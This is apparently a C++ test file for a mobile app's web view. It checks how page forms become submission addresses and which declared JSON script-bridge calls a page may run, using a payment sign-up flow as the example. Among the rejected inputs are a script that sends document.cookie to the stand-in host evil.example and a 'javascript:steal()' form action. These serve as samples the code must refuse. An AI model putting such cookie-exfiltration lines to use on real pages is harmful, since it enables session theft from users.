// A web page's forms and declared scripts: what the web view offers a finger and what it runs.
#include "ui/Button.h"
#include "ui/Driver.h"
#include "ui/PageForm.h"
#include "ui/PageScripts.h"
#include "ui/ScriptBridge.h"
#include "ui/ViewController.h"
#include "ui/WebView.h"

#include "foundation/PrintableText.h"

#include "support/LogCapture.h"
#include "support/UiTest.h"

#include <map>
#include <optional>

namespace {

// The page's address carries a query of its own, so the tests can tell whether it leaks into a
// submission or a log line.
constexpr const char* kPage = "https://svc.example/event/12?viewer=u1&pass=p";

// Each case goes from HTML through formsIn to the address that the form would be sent to, along
// with what the log says about anything left out. The second half then changes the choices of a
// form the way a finger would.
TEST(PageFormTest, OffersTheFormsItCanSendWithTheirChoicesAndLeavesOutTheRest)
{
    struct Case {
        const char* what;
        std::string html;
        /// The submission with the page's own choices; nothing when the form is not offered.
        std::optional<std::string> sent;
        const char* logged;
    };
    // The markup mixes double quotes, single quotes and none, which must all read the same. 白银 is
    // checked and is sent as its UTF-8 bytes, %E7%99%BD%E9%93%B6; pay_type has no checked option
    // and so adds nothing to the address.
    const std::string fields = "<input type=\"hidden\" name=\"viewer\" value=\"u1\">"
                               "<fieldset><legend>段位</legend><label><input type=\"radio\" name=\"post_level\" value=\"青铜\">青铜</label>"
                               "<label><input type=radio name=post_level value='白银' checked>白银</label></fieldset>"
                               "<fieldset><legend>支付方式</legend><label><input type=\"radio\" name=\"pay_type\" value=\"3\">余额支付</label></fieldset>";
    // In the second case ?old=1 and #top give way to the form's own fields. The name a&amp;b is
    // first decoded to a&b and then escaped as a%26b, so that its & does not split the query.
    // Where no field has a value to send, the address ends without a question mark.
    const Case cases[] = {
        {"from the page's root, the checked option sent, a choice without one not", "<form action=\"/event/12/signup\">" + fields +
         "<button>报名</button></form>",
         "https://svc.example/event/12/signup?viewer=u1&post_level=%E7%99%BD%E9%93%B6", ""},
        {"a whole address, its own query replaced, references decoded",
         "<FORM METHOD=GET action=\"http://127.0.0.1:8035/s?old=1#top\"><input type=hidden name=\"a&amp;b\" value=\"x&quot;y\">"
         "<input type=\"submit\" value=\"报名\"></FORM>",
         "http://127.0.0.1:8035/s?a%26b=x%22y", ""},
        {"no action: the page itself", "<form><button type=submit>Go</button></form>", "https://svc.example/event/12", ""},
        {"a text field is left out of an offered form", "<form action=\"/s\"><input type=\"text\" name=\"q\"><select name=\"c\"></select>"
         "<button>Go</button></form>",
         "https://svc.example/s", "2 control(s) of a form of https://svc.example/s are not offered"},
        {"sent with POST", "<form method=\"post\" action=\"/s\"><button>Go</button></form>", std::nullopt, "sent with post is not offered"},
        {"a script address", "<form action=\"javascript:steal()\"><button>Go</button></form>", std::nullopt, "is no web address"},
        {"another scheme", "<form action=\"kestrova://pay\"><button>Go</button></form>", std::nullopt, "is no web address"},
        {"no submit button", "<form action=\"/s\">" + fields + "<button type=\"reset\">清空</button></form>", std::nullopt,
         "it has no submit button"},
    };
    for (const auto& [what, html, sent, logged] : cases) {
        kvr::test::LogCapture log;
        const auto forms = ui::PageForm::formsIn(html, kPage);
        // Stops the test on a wrong count, since forms[0] is read next.
        ASSERT_EQ(forms.size(), sent ? 1U : 0U) << what;
        if (sent) {
            EXPECT_EQ(forms[0].submissionURL(), *sent) << what;
        }
        EXPECT_TRUE(log.contains(logged)) << what << "\n" << log.text();
    }

    auto form = ui::PageForm::formsIn("<form action=\"/s\">" + fields + "<button>报名</button></form><form><button>二</button></form>", kPage);
    ASSERT_EQ(form.size(), 2U) << "each form of the page";
    ASSERT_EQ(form[0].choices().size(), 2U);
    // Choices and their options are numbered in page order, and the label is the text beside the
    // button, not its value.
    EXPECT_EQ(form[0].choices()[0].legend, "段位");
    EXPECT_EQ(form[0].choices()[0].options[1].label, "白银");
    EXPECT_EQ(form[0].submitTitle(), "报名");
    // The first number picks the choice, the second its option. Choice 1 has a single option and
    // there are two choices, so the next two calls are out of range; they return false and leave
    // the earlier pick standing, as pay_type=3 in the address shows.
    EXPECT_TRUE(form[0].choose(1, 0));
    EXPECT_FALSE(form[0].choose(1, 1)) << "no such option";
    EXPECT_FALSE(form[0].choose(2, 0)) << "no such choice";
    EXPECT_EQ(form[0].submissionURL(), "https://svc.example/s?viewer=u1&post_level=%E7%99%BD%E9%93%B6&pay_type=3");
}

// A script counts as declared when it has the JSON type, no source file, and either a call with a
// valid literal or a handler with an empty body and the reload action. Whatever fails one of these
// is counted as refused and does not keep its neighbours from being used.
TEST(PageScriptsTest, RunsOnlyDeclaredBridgeCallsAndHandlersAndRefusesEveryOtherScript)
{
    struct Case {
        const char* what;
        std::string html;
        std::vector<std::string> calls;
        std::vector<std::string> handlers;
        std::size_t refused;
    };
    // The forty nested arrays are well-formed JSON, so it is the depth alone that gets them
    // refused. A handler's body may hold white space but no data. In the last case two plain
    // scripts stand between the two calls: both calls are kept in page order and 2 are refused.
    const Case cases[] = {
        {"a declared call", R"(<script type="application/json" data-bridge-call="payForJSInKvr">{"play_order_id": "883", "pay_type": "3"}</script>)",
         {R"(payForJSInKvr {"pay_type":"3","play_order_id":"883"})"}, {}, 0},
        {"a declared handler", R"(<script type="application/json" data-bridge-handler="payInKvrCallback" data-then="reload"> </script>)",
         {}, {"payInKvrCallback"}, 0},
        {"code", "<script>window.location = 'https://evil.example/?' + document.cookie</script>", {}, {}, 1},
        {"code named as a call", R"(<script data-bridge-call="payForJSInKvr">{"play_order_id": "1"}</script>)", {}, {}, 1},
        {"a literal that is no JSON", R"(<script type="application/json" data-bridge-call="pay">payFor(1)</script>)", {}, {}, 1},
        {"a literal too deep", R"(<script type="application/json" data-bridge-call="pay">)" + std::string(40, '[') + std::string(40, ']') +
         "</script>", {}, {}, 1},
        {"a script file", R"(<script type="application/json" src="/pay.js" data-bridge-call="pay">{}</script>)", {}, {}, 1},
        {"another action", R"(<script type="application/json" data-bridge-handler="paid" data-then="eval"></script>)", {}, {}, 1},
        {"a handler with a body", R"(<script type="application/json" data-bridge-handler="paid" data-then="reload">{"a":1}</script>)",
         {}, {}, 1},
        {"both at once", R"(<script type="application/json" data-bridge-call="a" data-bridge-handler="b" data-then="reload">{}</script>)",
         {}, {}, 1},
        {"an unterminated call", R"(<script type="application/json" data-bridge-call="pay">{"a":)", {}, {}, 1},
        {"two of each, in order", R"(<script>x()</script><script type="application/json" data-bridge-call="one">1</script>)"
                                  R"(<script type="text/javascript">y()</script><script type="application/json" data-bridge-call="two">[]</script>)",
         {"one 1", "two []"}, {}, 2},
    };
    for (const auto& [what, html, calls, handlers, refused] : cases) {
        kvr::test::LogCapture log;
        const auto scripts = ui::PageScripts::of(html, kPage);
        std::vector<std::string> made;
        // The JSON library keeps object keys sorted, so dump() writes pay_type before
        // play_order_id whatever their order in the page. The expected texts are written that way.
        for (const auto& call : scripts.calls)
            made.push_back(call.handler + " " + call.data.dump());
        EXPECT_EQ(made, calls) << what;
        EXPECT_EQ(scripts.reloadingHandlers, handlers) << what;
        EXPECT_EQ(scripts.refused, refused) << what;
        const auto line = std::to_string(refused) + " script(s) of https://svc.example/event/12 were not run";
        // The line has to be there when something was refused and absent when nothing was, so the
        // comparison checks both directions.
        EXPECT_EQ(log.contains(line), refused > 0) << what << "\n" << log.text();
        EXPECT_EQ(log.contains("pass=p"), false) << "the page's query stays out of the log";
    }
}

/// Serves a form page, its answer with a declared call, and a plain page; remembers each load.
class FormPages : public ui::PageLoader {
public:
    void load(const std::string& url, Done done) override
    {
        // Noted before the answer is given, because done is called right here and may lead to
        // further work before load returns.
        loads.push_back(url);
        if (url.find("/signup") != std::string::npos)
            done(answers++ == 0 ? kAnswer : "<title>报名成功</title><p>报名成功</p>", {});
        else if (url.find("/plain") != std::string::npos)
            done("<p>plain</p>", {});
        else
            done(kForm, {});
    }
    static constexpr const char* kForm =
        "<title>周末开黑节</title><h1>周末开黑节</h1><p>报名费：12.50 元</p><form action=\"/event/12/signup\">"
        "<input type=\"hidden\" name=\"pass\" value=\"p\"><fieldset><legend>段位</legend>"
        "<label><input type=\"radio\" name=\"post_level\" value=\"青铜\" checked>青铜</label>"
        "<label><input type=\"radio\" name=\"post_level\" value=\"白银\">白银</label></fieldset><button>报名</button></form>";
    static constexpr const char* kAnswer =
        "<title>等待支付</title><p>订单已提交</p>"
        R"(<script type="application/json" data-bridge-call="payForJSInKvr">{"play_order_id": "883", "pay_type": "3"}</script>)"
        R"(<script type="application/json" data-bridge-handler="payInKvrCallback" data-then="reload"></script>)";
    std::vector<std::string> loads;
    int answers = 0;
};

class Navigations : public ui::WebViewDelegate {
public:
    // Lets every load go ahead and notes its address with the kind of navigation that led to it.
    bool shouldStartLoad(ui::WebView&, const std::string& url, NavigationType type) override
    {
        started.emplace_back(url, type);
        return true;
    }
    std::vector<std::pair<std::string, NavigationType>> started;
};

class PageFormWebTest : public kvr::test::UiTest {};

TEST_F(PageFormWebTest, AFingerFillsTheFormAndTheAnswerPagesDeclaredCallReachesTheApp)
{
    auto pages = std::make_shared<FormPages>();
    // The loader is set on the class, not on one view, so it has to be in place before a page is
    // loaded.
    ui::WebView::setPageLoader(pages);
    auto screen = std::make_shared<ui::ViewController>();
    const auto window = show(screen);
    auto web = std::make_shared<ui::WebView>(screen->view()->bounds());
    screen->view()->addSubview(web);
    auto navigations = std::make_shared<Navigations>();
    web->delegate = navigations;
    // The bridge is made before loading, as the calls that a page declares are run through the
    // view's bridge once the page has arrived.
    const auto bridge = ui::ScriptBridge::bridgeForWebView(web);
    std::vector<std::pair<nlohmann::json, ui::PageCaller>> heard;
    // Keeps both the data and the caller, so the test can check which address the call came from,
    // and then answers it.
    bridge->registerHandler("payForJSInKvr", [&](const nlohmann::json& data, const ui::ScriptBridge::Respond& respond, const ui::PageCaller& caller) {
        heard.emplace_back(data, caller);
        respond(data);
    });
    web->loadURL("https://svc.example/event/12?pass=p");
    // The page has to arrive and the window be laid out before the form's frame and buttons can be
    // examined.
    runUntilIdle();
    window->layoutIfNeeded();

    // The form is drawn below the page's text: its legend, its options (the checked one selected)
    // and its button; the text shows none of the form's content.
    ASSERT_EQ(web->formViews().size(), 1U);
    EXPECT_EQ(web->pageText(), "周末开黑节\n\n报名费：12.50 元");
    ui::Driver driver;
    // Looks for a button by its title among the direct subviews of the first form and gives null
    // when there is none.
    const auto button = [&web](const std::string& title) {
        for (const auto& view : web->formViews()[0]->subviews())
            if (auto found = std::dynamic_pointer_cast<ui::Button>(view); found && found->currentTitle() == title)
                return found;
        return std::shared_ptr<ui::Button>();
    };
    const auto bronze = button("青铜");
    const auto silver = button("白银");
    ASSERT_TRUE(bronze && silver);
    EXPECT_TRUE(bronze->isSelected());
    const auto formFrame = web->formViews()[0]->frame();
    EXPECT_GT(formFrame.minY(), 12 + 16) << "below at least a line of text";
    EXPECT_GE(web->scrollView()->contentSize().height, formFrame.maxY()) << "the page scrolls to the form's end";
    EXPECT_TRUE(driver.findText("段位"));

    ASSERT_TRUE(driver.tapText("白银"));
    // The options of one choice exclude each other: picking silver also releases bronze, which the
    // page had checked.
    EXPECT_TRUE(silver->isSelected());
    EXPECT_FALSE(bronze->isSelected());
    EXPECT_TRUE(heard.empty()) << "the form page makes no call";
    ASSERT_TRUE(driver.tapText("报名"));
    runUntilIdle();

    // The form's answer calls the app once loaded, from the main frame of the answer's address.
    const std::string sent = "https://svc.example/event/12/signup?pass=p&post_level=%E7%99%BD%E9%93%B6";
    // Two loads, the form page and its answer. In the address, pass=p comes from the form's hidden
    // field, as the page's own query is not carried over, and post_level is the option tapped.
    ASSERT_EQ(pages->loads.size(), 2U);
    EXPECT_EQ(pages->loads[1], sent);
    EXPECT_EQ(navigations->started.back(), std::pair(sent, ui::WebViewDelegate::NavigationType::FormSubmitted));
    ASSERT_EQ(heard.size(), 1U);
    // Compared as JSON values, so the order of the keys does not matter.
    EXPECT_EQ(heard[0].first, (nlohmann::json{{"play_order_id", "883"}, {"pay_type", "3"}}));
    EXPECT_TRUE(heard[0].second.fromMainFrame);
    EXPECT_EQ(heard[0].second.mainFrameURL, sent);
    // The answer page has no form, so the views of the earlier one must be gone.
    EXPECT_TRUE(web->formViews().empty());

    // The app's call to the page's declared handler loads the page again, which now has none.
    bridge->callHandler("payInKvrCallback", {{"pay_type", "3"}, {"token", "s"}});
    runUntilIdle();
    // The handler was declared with the reload action, so calling it loads the current address a
    // third time; the loader now answers with the paid page.
    ASSERT_EQ(pages->loads.size(), 3U);
    EXPECT_EQ(pages->loads[2], sent);
    EXPECT_EQ(web->pageText(), "报名成功");
    EXPECT_EQ(heard.size(), 1U) << "the paid page calls nothing";
    bridge->callHandler("payInKvrCallback", {{"pay_type", "3"}});
    runUntilIdle();
    EXPECT_EQ(pages->loads.size(), 3U) << "the handler went with the page that declared it";
    // With its page gone, nobody takes the second call, and the bridge keeps it as unanswered. The
    // first, which reloaded the page, is not among them.
    EXPECT_EQ(bridge->unansweredCalls().size(), 1U);
}

// Loads the sign-up address directly. A fresh loader gives it the page with the declared call, and
// as no bridge was made for this view, the call can only be reported in the log.
TEST_F(PageFormWebTest, AViewWithoutABridgeRunsNoCallAndSaysSo)
{
    ui::WebView::setPageLoader(std::make_shared<FormPages>());
    auto web = std::make_shared<ui::WebView>(ui::Rect{0, 0, 375, 600});
    kvr::test::LogCapture log;
    web->loadURL("https://svc.example/event/12/signup?pass=p");
    runUntilIdle();
    // The address in the message ends before the query, so pass=p is not written out.
    EXPECT_TRUE(log.contains("the bridge scripts of https://svc.example/event/12/signup were not run: the view has no script bridge"))
        << log.text();
}

} // namespace
